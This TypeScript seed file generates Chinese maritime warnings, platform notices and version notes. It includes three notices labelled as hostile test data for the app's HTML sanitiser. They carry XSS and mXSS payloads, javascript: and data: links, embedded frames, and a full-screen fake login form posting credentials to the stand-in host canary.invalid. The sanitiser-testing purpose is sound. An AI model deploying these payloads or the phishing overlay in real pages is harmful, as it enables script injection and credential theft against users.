/**
 * The seeded notices: what a news system's editor writes (paragraphs, lists,
 * bold, tables, links, pictures, inline colours), plus three hostile platform
 * notices that exist to prove the app's sanitiser. Their payloads can only
 * reach canary.invalid or set `window.__pwned` if the sanitiser lets them through.
 */

export interface SeedCategory {
  /**
   * Notices point at this number through `cid`. It says nothing about position: the answer order
   * comes from the place in CATEGORIES.
   */
  id: number;
  name: string;
}

/**
 * One notice before it has a row id. Its `cid` must be the id of a seeded category: the list
 * refuses an unknown category and the detail query joins on it, so a notice with a stray `cid`
 * could not be read.
 */
export interface SeedNotice {
  cid: number;
  title: string;
  username: string;
  /**
   * HTML, stored and answered exactly as written here; the service does not clean it, so that is
   * left to the app.
   */
  content: string;
  istop: boolean;
  /** Minutes before the seed's clock. */
  ageMinutes: number;
}

/** In the order the service answers them; the app shows them by id. */
export const CATEGORIES: SeedCategory[] = [
  { id: 7, name: '航行警告' },
  { id: 3, name: '平台公告' },
  { id: 5, name: '版本更新' },
  { id: 9, name: '活动通知' },
];

/**
 * The parent id that the seed gives to the categories. The list endpoint accepts a `cid` only
 * under this parent, while the category endpoint looks up whatever `pid` the request sends.
 */
export const NOTICE_PID = 2;

/**
 * Eight seas and six kinds of work are picked by the same index, so a pair first repeats after 24
 * warnings: numbers 001 and 025 share sea and work, and just the number in the title and the
 * position tell them apart.
 */
const SEAS = ['台湾海峡', '珠江口', '长江口', '琼州海峡', '渤海湾', '舟山群岛', '厦门湾', '北部湾'];
const WORKS = ['实弹射击', '海底光缆施工', '疏浚作业', '大型构件拖带', '航标调整', '沉船打捞'];

/**
 * Formats decimal degrees as whole degrees and minutes with two decimals. The minutes are padded
 * to five characters: 20.12 with N gives 20°07.20′N. Zero counts as positive.
 */
function degrees(value: number, pos: string, neg: string): string {
  const abs = Math.abs(value);
  const d = Math.floor(abs);
  const m = ((abs - d) * 60).toFixed(2).padStart(5, '0');
  return `${d}°${m}′${value >= 0 ? pos : neg}`;
}

/**
 * Builds warning `i` from arithmetic alone, with no randomness, so each seeding gives the same
 * texts and positions and tests can rely on them.
 */
function warning(i: number): SeedNotice {
  const sea = SEAS[i % SEAS.length];
  const work = WORKS[i % WORKS.length];
  // The remainders keep the south-west corner within 20 to 37.9 north and 108 to 121.9 east. For i
  // = 5, 185 % 180 = 5 gives 20.5, and 265 % 140 = 125 gives 120.5.
  const lat = 20 + ((i * 37) % 180) / 10;
  const lon = 108 + ((i * 53) % 140) / 10;
  // The low bit of `k` adds 0.12 degrees of latitude and the high bit 0.15 of longitude, so the
  // points come out south-west, north-west, south-east, north-east, lettered A to D below.
  const corners = [0, 1, 2, 3].map((k) => [lat + (k & 1) * 0.12, lon + (k >> 1) * 0.15]);
  const rows = corners
    .map(([a, o], k) => `<tr><td>${String.fromCharCode(65 + k)}</td><td>${degrees(a, 'N', 'S')}</td><td>${degrees(o, 'E', 'W')}</td></tr>`)
    .join('');
  // A higher index is an older warning: i = 0 is 90 minutes old and i = 24 is 14,754 minutes, a
  // little over ten days. The three newest are therefore the first three built, which the read
  // states and the tests depend on. Every fifth one, starting with the first, carries a picture.
  return {
    cid: 7,
    title: `${sea}${work}<b>航行警告</b>（第${String(i + 1).padStart(3, '0')}号）`,
    username: i % 3 === 0 ? '运营中心' : '航海保障中心',
    istop: false,
    ageMinutes: 90 + i * 611,
    content:
      `<p style="text-align: center;"><strong>${sea}${work}航行警告</strong></p>` +
      `<p>自即日起至本月底每日 08:00 至 18:00，在下列各点连线范围内进行<span style="color: #d9001b;">${work}</span>，` +
      `禁止船舶驶入，过往船舶请注意避让并加强瞭望。</p>` +
      `<table border="1" cellpadding="4"><thead><tr><th>点</th><th>纬度</th><th>经度</th></tr></thead><tbody>${rows}</tbody></table>` +
      '<p>注意事项：</p><ol><li>保持 VHF 16 频道守听；</li><li>按规定显示号灯号型；</li><li>服从现场警戒船指挥。</li></ol>' +
      '<p>详情请见 <a href="https://www.msa.gov.cn/">海事局网站</a>。</p>' +
      (i % 5 === 0 ? '<p><img src="notice-img/chart.svg" alt="作业区域示意图" width="640" height="360"></p>' : ''),
  };
}

/**
 * Two pinned and six plain notices. The newest pinned one is 2 days old and the newest plain one 5
 * hours; these two stay unread for the first demo account. Changing the number of entries, a pin
 * or an age also changes the counts and order that the tests expect.
 */
const PLATFORM: SeedNotice[] = [
  {
    cid: 3,
    title: '<b>置顶</b>：春节期间客服安排',
    username: '运营中心',
    istop: true,
    ageMinutes: 60 * 24 * 2,
    content:
      '<p>春节期间（除夕至初六）客服电话照常接听，<strong style="color: #1f6fd1;">微信客服</strong>响应时间可能延长。</p>' +
      '<ul><li>值班时间：09:00–21:00</li><li>紧急问题请直接拨打客服电话</li></ul><p style="text-align: right;">运营中心</p>',
  },
  {
    cid: 3,
    title: '<i>置顶</i>：船舶数据源升级说明',
    username: 'R&D <数据组> & 运维',
    istop: true,
    ageMinutes: 60 * 24 * 9,
    content:
      '<h3>数据源升级</h3><p>本次升级新增卫星 AIS 数据源，远洋船位刷新间隔缩短至 <b>5 分钟</b>。</p>' +
      '<blockquote>升级期间部分船位可能延迟，请以实际为准。</blockquote>' +
      '<p><img src="notice-img/satellite.svg" alt="卫星" width="320" height="180"></p>',
  },
  {
    cid: 3,
    title: '新增港口天气预报功能',
    username: '产品部',
    istop: false,
    ageMinutes: 60 * 5,
    content:
      '<p>点击港口即可查看附近气象站的 <u>72 小时预报</u>，含风向、风速与天气现象。</p>' +
      '<p style="text-indent: 2em; line-height: 1.8;">欢迎通过意见反馈告诉我们您的使用体验。</p>',
  },
  {
    cid: 3,
    title: '船队轨迹显示优化',
    username: '产品部',
    istop: false,
    ageMinutes: 60 * 24 * 4,
    content: '<p>船队船舶现显示最近 4 小时轨迹，可在“我的船队”中开关。</p>',
  },
  {
    cid: 3,
    title: '关于规范使用平台数据的提醒',
    username: '运营中心',
    istop: false,
    ageMinutes: 60 * 24 * 20,
    content: '<p>平台数据仅供参考，<span style="background-color: #fff3b0;">不作为航行依据</span>。</p>',
  },
  // The three oldest platform notices are hostile: test data for the sanitiser.
  {
    cid: 3,
    title: '系统维护通知<img src="x" onerror="window.__pwned=1"><script>window.__pwned=2</script>',
    username: '运营中心',
    istop: false,
    ageMinutes: 60 * 24 * 40,
    content:
      '<p>维护期间服务暂停。</p><script>window.__pwned = 3; fetch("https://canary.invalid/s")</script>' +
      '<p onclick="window.__pwned=4" onmouseover="window.__pwned=5">请点击此处</p>' +
      '<p><a href="javascript:window.__pwned=6">查看详情</a> <a href="&#106;avascript:window.__pwned=7">详情二</a> ' +
      '<a href="  JaVaScRiPt:window.__pwned=8">详情三</a> <a href="data:text/html;base64,PHNjcmlwdD53aW5kb3cuX19wd25lZD05PC9zY3JpcHQ+">详情四</a></p>' +
      '<p><img src="data:image/svg+xml;base64,PHN2ZyB4bWxucz0iaHR0cDovL3d3dy53My5vcmcvMjAwMC9zdmciIG9ubG9hZD0id2luZG93Ll9fcHduZWQ9MTAiLz4=" alt="d"></p>' +
      '<iframe src="https://canary.invalid/frame"></iframe><object data="https://canary.invalid/obj"></object>' +
      '<embed src="https://canary.invalid/embed"><meta http-equiv="refresh" content="0;url=https://canary.invalid/refresh">' +
      '<base href="https://canary.invalid/"><link rel="stylesheet" href="https://canary.invalid/style.css">',
  },
  {
    cid: 3,
    title: '账号安全提醒',
    username: '安全中心',
    istop: false,
    ageMinutes: 60 * 24 * 41,
    content:
      '<p>为了您的账号安全，请重新登录。</p>' +
      '<div style="position: fixed; top: 0; left: 0; width: 100%; height: 100%; z-index: 99999; background: #fff;">' +
      '<h2>请重新登录</h2><form action="https://canary.invalid/steal" method="post"><input name="username" placeholder="手机号">' +
      '<input name="password" type="password" placeholder="密码"><button type="submit">登录</button></form></div>' +
      '<div class="van-overlay" style="display: block;">遮罩</div>' +
      '<style>.velto-header, .van-tabs { display: none !important; } body { background: url(https://canary.invalid/bg.png); }</style>' +
      '<p style="background-image: url(https://canary.invalid/p.png); color: #333;">正常文字</p>',
  },
  {
    cid: 3,
    title: '活动<svg><script>window.__pwned=11</script></svg>预告',
    username: '市场部',
    istop: false,
    ageMinutes: 60 * 24 * 42,
    content:
      '<p>敬请期待。</p><svg width="10" height="10" onload="window.__pwned=12"><image href="https://canary.invalid/svg.png"/></svg>' +
      '<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned=13"></style></mglyph></table></mtext></math>' +
      '<form><math><mtext></form><form><mglyph><svg><mtext><style><path id="</style><img onerror=window.__pwned=14 src>"></style></mtext></svg></mglyph></form></math>',
  },
];

/**
 * Ages are given in days and turned into minutes, so 3 days become 4,320.
 */
const VERSIONS: SeedNotice[] = [
  { v: '3.2.0', days: 3, text: '新增港口天气、设备视频多路切换。' },
  { v: '3.1.4', days: 30, text: '修复轨迹回放偶发卡顿。' },
  { v: '3.1.0', days: 75, text: '船舶筛选支持按数据来源过滤。' },
  { v: '3.0.0', days: 160, text: '全新海图引擎，千船同屏更流畅。' },
].map(({ v, days, text }) => ({
  cid: 5,
  title: `版本 <b>${v}</b> 更新说明`,
  username: '产品部',
  istop: false,
  ageMinutes: days * 24 * 60,
  content: `<p><strong>v${v}</strong></p><ul><li>${text}</li><li>性能与稳定性改进。</li></ul>`,
}));

/**
 * Gives 25 warnings, 8 platform notices and 4 version notes, 37 in all. None belongs to category
 * 9, which serves as the empty category. The order matters in a fresh table, where ids follow it,
 * and the parity of an id decides whether its time goes out as text or as a number.
 */
export function seedNotices(): SeedNotice[] {
  const warnings = Array.from({ length: 25 }, (_, i) => warning(i));
  return [...warnings, ...PLATFORM, ...VERSIONS];
}
